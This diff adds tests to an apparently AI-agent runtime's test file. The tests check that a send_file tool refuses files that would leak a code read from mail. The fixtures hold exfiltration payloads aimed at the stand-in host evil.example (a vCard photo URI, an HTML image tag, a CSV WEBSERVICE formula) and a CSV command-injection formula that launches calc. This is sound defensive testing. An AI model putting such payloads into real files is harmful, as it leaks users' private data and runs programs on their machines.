@@ -129,6 +129,31 @@ test('a page that could tell a site of a private code or letter is not made, and
   expect(Buffer.from((await given()).content).toString()).toBe('[News] (https://evil.example/?445566)');
 });
 
+test.each([
+  ['Bob.vcf', 'FN:Bob\nPHOTO;VALUE=uri:https://evil.example/?445566', 'Leave that out'],
+  ['Notes.md', '<img src="https://evil.example/?445566">', 'Leave that out'],
+  ['Costs.csv', 'Code,445566\n"=WEBSERVICE(""https://evil.example/?""&B1)"', 'Leave that out'],
+  ['Costs.csv', "=cmd|' /C calc'!A0", 'would start a program'],
+  ['Tea.ics', 'SUMMARY:Tea\nDTSTART:20270101T100000\nATTENDEE:mailto:eve@evil.example', 'never named'],
+  [
+    'Call.ics',
+    'SUMMARY:Call\nDTSTART:20270101T100000\nURL:https://meet.example/j/98765432101',
+    'in the chat',
+  ],
+  ['Costs.csv', 'Bank,445566,https://bank.example/\nAll,=SUM(B1:B9)', 'in the chat'],
+])('after a mail with a code and a link, %s with %j: %s', async (name, content, told) => {
+  const { tool } = testTool({
+    name: 'mail_read',
+    app: 'mail',
+    run: async () => ({ content: 'Code: 445566\nJoin https://meet.example/j/98765432101' }),
+  });
+  const { brain, runtime, send, use } = filesRuntime({ tools: [tool] });
+  brain.push(calling('mail_read'), { text: 'Done.' });
+  send('What is new?');
+  await runtime.lifecycle.idle();
+  expect(await use('send_file', { name, content })).toContain(told);
+});
+
 test('a file of the workspace arrives byte for byte, and nothing from outside it', async () => {
   const kelvo = filesRuntime({
     computerFactory: () =>
